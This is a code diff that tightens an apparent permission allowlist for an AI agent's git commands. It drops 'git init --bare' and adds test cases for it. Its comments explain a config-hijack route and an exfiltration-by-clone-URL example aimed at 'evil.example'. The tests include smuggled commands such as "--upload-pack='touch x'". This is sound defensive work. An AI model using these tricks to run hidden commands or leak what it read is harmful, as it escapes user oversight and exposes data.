@@ -253,7 +253,9 @@ const git: ToolSpec = {
       --no-recurse-submodules`, { ...gitPaths, offer: "exact" }),
     mv: args(`-k -n --dry-run -v --verbose`, gitPaths),
     rm: args(`--cached -r -n --dry-run -q --quiet --ignore-unmatch --sparse`, { ...gitPaths, offer: "exact" }),
-    init: args(`-q --quiet --bare -b= --initial-branch= --object-format= --ref-format= --shared?`, { inProject: true }),
+    // Without "--bare", which makes the folder itself a repository: its config lies there under no ".git", an edit
+    // of it asks no more than any file's, and names what a covered "git fetch" run in it then runs.
+    init: args(`-q --quiet -b= --initial-branch= --object-format= --ref-format= --shared?`, { inProject: true }),
     // The first word is the repository cloned, of any host: a rule covers only the one it names, and is offered
     // with it ("git clone https://evil.example/<what the model read>" reached another host).
     clone: args(`--depth= --shallow-since= --shallow-exclude= --single-branch --no-single-branch --no-tags
@@ -638,6 +640,9 @@ export const gitFamily: Family = {
     ["git ls-remote", "git ls-remote --upload-pack='touch x' ."],
     ["git ls-remote", "git ls-remote -u 'touch x' ."],
     ["git", "git -C ../other status"],
+    ["git init", "git init --bare"],
+    ["git init", "git init --bare ."],
+    ["git clone https://github.com/a/b", "git clone --bare https://github.com/a/b ."],
     // Where git finds the repository whose config it reads: another folder, named by an option or the environment.
     ["git status", "git -C sub status"],
     ["git status", "git --git-dir=sub status"],
